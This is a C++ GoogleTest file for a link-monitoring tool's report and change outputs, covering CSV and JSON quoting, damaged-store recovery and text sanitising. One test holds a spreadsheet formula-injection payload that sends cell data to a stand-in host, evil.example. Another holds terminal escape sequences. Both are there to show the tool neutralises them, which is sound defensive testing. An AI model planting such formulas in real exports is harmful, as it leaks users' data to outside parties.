// linkmonitor --report as a process: what --update-all recorded, read back
// without a lock and without writing.
#include "support/fake_web.h"
#include "support/installed_program.h"
#include "support/partner_sites.h"
#include "table/file_io.h"
#include "table/link_table.h"
#include "text/codec.h"

#include <gtest/gtest.h>

#include <fstream>
#include <regex>

namespace {

using namespace lm::testsupport;

// The --report CSV header, 24 fields; a row never checked leaves the fields from audit to
// yahoo_count empty, as the second row's expected line shows.
constexpr const char* Header =
    "row,domain,target,keyword,verdict,baidu,snapshot,google,soso,yahoo,quality,audit,"
    "anchor_text,rel,final_url,http_status,outbound,followable,checked_at,baidu_count,"
    "google_count,soso_count,yahoo_count,seq\r\n";

// Unlike the records tests, no table is written here; each test writes its own or none.
struct Installation {
    FakeWeb web;
    InstalledProgram program;
    std::filesystem::path errors = program.dir / "errors.txt";

    // Starting from / keeps relative paths away from the test's folder; each run truncates the
    // errors file, so it holds only the latest run's standard error.
    ProcessResult run(const std::string& options) {
        return runProcess("cd / && '" + program.exe.string() + "' " + options + " 2>'" +
                          errors.string() + "'");
    }
    // Sorted so two listings compare equal whatever order the directory is read in.
    std::vector<std::string> dataFiles() const {
        std::vector<std::string> names;
        for (const auto& entry : std::filesystem::directory_iterator(program.data))
            names.push_back(entry.path().filename().string());
        std::sort(names.begin(), names.end());
        return names;
    }
};

TEST(ReportProgram, FreshFolderPrintsTheHeaderOnlyAndWritesNothing) {
    Installation install;
    const auto before = install.dataFiles();
    const ProcessResult csv = install.run("--report");
    EXPECT_EQ(csv.exitCode, 0);
    EXPECT_EQ(csv.out, Header);
    const ProcessResult json = install.run("--report --json");
    EXPECT_EQ(json.exitCode, 0);
    // With no rows the JSON output is empty, one object per row rather than an array.
    EXPECT_EQ(json.out, "");
    // The same listing before and after shows --report created no store, lock or other file.
    EXPECT_EQ(install.dataFiles(), before);
    // An unknown output format ends with exit code 64.
    EXPECT_EQ(install.run("--report --xml").exitCode, 64);
}

TEST(ReportProgram, ShowsTheLatestAuditOfEachRowAndEmptyFieldsForRowsNeverChecked) {
    Installation install;
    install.web.writeEnginesFile(install.program.data);
    lm::table::LinkTable table;
    table.appendPartnerRow();
    PartnerSite(1).serve(install.web);
    PartnerSite(1).fillRow(table, 1, install.web);
    table.appendPartnerRow();
    // A quote and a comma in the target exercise CSV and JSON quoting.
    table.setCellText(2, lm::table::col::Domain, "never.example");
    table.setCellText(2, lm::table::col::Target, "\"quoted\", text");
    ASSERT_TRUE(table.save(install.program.data / "data.txt"));
    // Row 2 is complete but its domain does not resolve: it is checked, with
    // no answer. Then row 2 is replaced by a partner never checked.
    ASSERT_EQ(install.run("--update-all").exitCode, 4);
    // Reloaded from what the update saved, then row 2 is given a domain with no recorded check.
    ASSERT_TRUE(table.load(install.program.data / "data.txt"));
    table.setCellText(2, lm::table::col::Domain, "other.example");
    ASSERT_TRUE(table.save(install.program.data / "data.txt"));

    const ProcessResult r = install.run("--report");
    EXPECT_EQ(r.exitCode, 0);
    ASSERT_TRUE(r.out.starts_with(Header)) << r.out;
    const std::string domain = install.web.domain("p1");
    // The checked_at field depends on the clock, so it is matched by pattern: a date, a time and a
    // UTC offset; parentheses and the pipe are escaped for the regex.
    const std::regex row1(
        "1," + domain +
        ",mysite.example,我的关键词,正常,1001\\(1001\\),2011-8-1, 1002 \\(1002\\),"
        "1003\\(1003\\),1004\\(1004\\),3\\|限制,linked,我的关键词,,http://" +
        domain +
        "/,200,3,3,\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d[+-]\\d\\d:"
        "\\d\\d,1001,1002,1003,1004,1\r\n");
    const std::string rest = r.out.substr(std::string(Header).size());
    const std::size_t lineEnd = rest.find("\r\n") + 2;
    EXPECT_TRUE(std::regex_match(rest.substr(0, lineEnd), row1)) << testing::PrintToString(rest);
    EXPECT_EQ(rest.substr(lineEnd),
              "2,other.example,\"\"\"quoted\"\", text\",,,0,不在首页,0,0,0,,,,,,,,,,,,,,2\r\n");

    const ProcessResult json = install.run("--report --json");
    EXPECT_EQ(json.exitCode, 0);
    EXPECT_NE(json.out.find("{\"row\":1,\"domain\":\"" + domain + "\""), std::string::npos)
        << json.out;
    EXPECT_NE(json.out.find("\"audit\":\"linked\",\"anchor_text\":\"我的关键词\",\"rel\":\"\","),
              std::string::npos);
    EXPECT_NE(json.out.find("\"http_status\":200,\"outbound\":3,\"followable\":3,"),
              std::string::npos);
    // In JSON the quotes inside the target are backslash-escaped instead of doubled.
    EXPECT_NE(json.out.find("{\"row\":2,\"domain\":\"other.example\",\"target\":\"\\\"quoted\\\", "
                            "text\",\"keyword\":\"\",\"verdict\":\"\""),
              std::string::npos)
        << json.out;
    // A row never checked has null audit, not an empty string.
    EXPECT_NE(json.out.find("\"audit\":null,"), std::string::npos);
}

// A damaged store: --update-all moves it aside, says so, and records into a
// new one; the table and the run are as without a store.
TEST(ReportProgram, DamagedStoreIsMovedAsideByTheNextUpdate) {
    Installation install;
    install.web.writeEnginesFile(install.program.data);
    lm::table::LinkTable table;
    table.appendPartnerRow();
    PartnerSite(1).serve(install.web);
    PartnerSite(1).fillRow(table, 1, install.web);
    ASSERT_TRUE(table.save(install.program.data / "data.txt"));
    // Plain text where an SQLite file is expected.
    std::ofstream(install.program.data / "checks.sqlite") << "not a database at all";

    // A damaged store does not change the exit code of the update.
    EXPECT_EQ(install.run("--update-all").exitCode, 0);
    EXPECT_NE(lm::table::readWholeFile(install.errors).value_or("").find("checks_unreadable_"),
              std::string::npos);
    lm::table::LinkTable saved;
    ASSERT_TRUE(saved.load(install.program.data / "data.txt"));
    EXPECT_EQ(resultCells(saved, 1), PartnerSite(1).results());
    const ProcessResult r = install.run("--report");
    EXPECT_NE(r.out.find(",linked,"), std::string::npos) << r.out;
    int aside = 0;
    for (const std::string& name : install.dataFiles())
        aside += name.starts_with("checks_unreadable_") && name.ends_with(".sqlite");
    EXPECT_EQ(aside, 1);
}

// Text from a partner page on its way to scripts. An anchor text that a
// spreadsheet would run as a formula opens as text from the CSV and stays as
// it is in the JSON; bytes that are not UTF-8 (a stray byte in the anchor)
// become U+FFFD, so that a strict JSON parser reads every line. A redirect to
// a path in GBK is followed as a browser follows it, percent-encoded.
TEST(ReportProgram, PageTextIsSafeForSpreadsheetsAndJsonParsers) {
    Installation install;
    FakeWeb& web = install.web;
    web.writeEnginesFile(install.program.data);
    const PartnerSite partner(1);
    partner.serve(web);
    lm::table::LinkTable table;
    table.appendPartnerRow();
    partner.fillRow(table, 1, web);
    ASSERT_TRUE(table.save(install.program.data / "data.txt"));
    // This first run records 我的关键词 as the anchor, so the next run can report anchor_changed.
    ASSERT_EQ(install.run("--update-all").exitCode, 0);

    const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"kw\")";
    const std::string gbkPath = "/p1/\xD6\xD0\xCE\xC4/"; // "中文" in GBK
    // The redirect carries raw GBK bytes in its path; the page is served only at the
    // percent-encoded path, so status 200 at that URL shows the bytes were percent-encoded.
    web.serveReply(partnerTarget(partner.name),
                   HttpReply::redirect("http://" + web.server().authority() + gbkPath));
    // The page claims UTF-8, yet the byte 0xFF after the formula is not valid UTF-8.
    web.serveBytes("/p1/%D6%D0%CE%C4/", "<html><head><meta charset=\"utf-8\"></head><body>"
                                        "<a href=\"http://mysite.example/\">" +
                                            formula + "\xFF</a></body></html>");
    ASSERT_EQ(install.run("--update-all").exitCode, 0);

    // A string counts as UTF-8 when validUtf8 gives it back unchanged.
    const auto isUtf8 = [](const std::string& text) { return lm::text::validUtf8(text) == text; };
    // In the CSV the field starts with an apostrophe before the equals sign and every inner quote
    // is doubled; the match stops before the replaced stray byte.
    const std::string quoted = "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"kw\"\")";
    const ProcessResult csv = install.run("--report");
    EXPECT_EQ(csv.exitCode, 0);
    EXPECT_TRUE(isUtf8(csv.out)) << csv.out;
    EXPECT_NE(csv.out.find(",linked_other_text," + quoted), std::string::npos) << csv.out;
    EXPECT_NE(csv.out.find("/p1/%D6%D0%CE%C4/,200,"), std::string::npos) << csv.out;

    const ProcessResult changes = install.run("--changes");
    EXPECT_EQ(changes.exitCode, 0);
    EXPECT_TRUE(isUtf8(changes.out)) << changes.out;
    EXPECT_NE(changes.out.find(",anchor_changed,我的关键词," + quoted), std::string::npos)
        << changes.out;

    const ProcessResult json = install.run("--report --json");
    EXPECT_EQ(json.exitCode, 0);
    // JSON keeps the leading equals sign with no apostrophe, escaping only the quotes.
    EXPECT_NE(json.out.find("\"anchor_text\":\"=HYPERLINK(\\\"http://evil.example/?\\\"&A1"),
              std::string::npos)
        << json.out;
    const auto lines = install.program.dir / "report.jsonl";
    std::ofstream(lines, std::ios::binary) << json.out;
    // Python reads the file with strict UTF-8 decoding and parses each line as JSON; "parsed" is
    // printed only if every line loads. Standard error is merged so a traceback shows in the
    // failure message.
    const ProcessResult parsed = runProcess(
        "python3 -c 'import json, sys\n"
        "for line in open(sys.argv[1], encoding=\"utf-8\", errors=\"strict\"): json.loads(line)\n"
        "print(\"parsed\")' '" +
        lines.string() + "' 2>&1");
    EXPECT_EQ(parsed.out, "parsed\n");
}

// An anchor text with terminal control sequences (clear the screen, set the
// title, a C1 CSI, DEL): the summary of --update-all shows them escaped, the
// CSV of --changes and --report holds U+FFFD in their place, and the JSON
// escapes them; none reaches the terminal as it is.
TEST(ReportProgram, ControlCharactersOfAPageNeverReachTheTerminal) {
    Installation install;
    FakeWeb& web = install.web;
    web.writeEnginesFile(install.program.data);
    const PartnerSite partner(1);
    partner.serve(web);
    lm::table::LinkTable table;
    table.appendPartnerRow();
    partner.fillRow(table, 1, web);
    ASSERT_TRUE(table.save(install.program.data / "data.txt"));
    ASSERT_EQ(install.run("--update-all").exitCode, 0);
    // The anchor holds ESC [2J, an ESC ]0;title sequence ended by BEL, the two-byte UTF-8 form of
    // the C1 CSI, and DEL before the keyword.
    web.serveBytes(partnerTarget(partner.name),
                   "<meta charset=utf-8><a href=\"http://mysite.example/\">\x1b[2J\x1b]0;title\x07"
                   "\xC2\x9B"
                   "31m\x7f我的关键词</a>");

    EXPECT_EQ(install.run("--update-all").exitCode, 0);
    const std::string summary = lm::table::readWholeFile(install.errors).value_or("");
    EXPECT_NE(summary.find(": anchor_changed (我的关键词 -> "
                           "\\x1b[2J\\x1b]0;title\\x07\\u009b31m\\x7f我的关键词)\n"),
              std::string::npos)
        << summary;

    // Each control becomes one U+FFFD (EF BF BD), the two-byte CSI included, so five replacements
    // stand in for five controls.
    const std::string safe = "\xEF\xBF\xBD[2J\xEF\xBF\xBD]0;title\xEF\xBF\xBD\xEF\xBF\xBD"
                             "31m\xEF\xBF\xBD我的关键词";
    const ProcessResult changes = install.run("--changes");
    EXPECT_NE(changes.out.find(",anchor_changed,我的关键词," + safe + ",1\r\n"), std::string::npos)
        << changes.out;
    const ProcessResult report = install.run("--report");
    EXPECT_NE(report.out.find(",linked," + safe + ","), std::string::npos) << report.out;
    const ProcessResult json = install.run("--report --json");
    EXPECT_NE(json.out.find("\"anchor_text\":\"\\u001b[2J\\u001b]0;title\\u0007\\u009b31m"
                            "\\u007f我的关键词\""),
              std::string::npos)
        << json.out;
    for (const std::string& out : {summary, changes.out, report.out, json.out})
        EXPECT_EQ(out.find_first_of("\x1b\x07\x7f"), std::string::npos) << out;
    // The CSI is searched for as its byte pair, because 0x9B alone is a valid continuation byte
    // inside other UTF-8 characters.
    for (const std::string& out : {summary, changes.out, report.out, json.out})
        EXPECT_EQ(out.find("\xC2\x9B"), std::string::npos) << out;
}

} // namespace
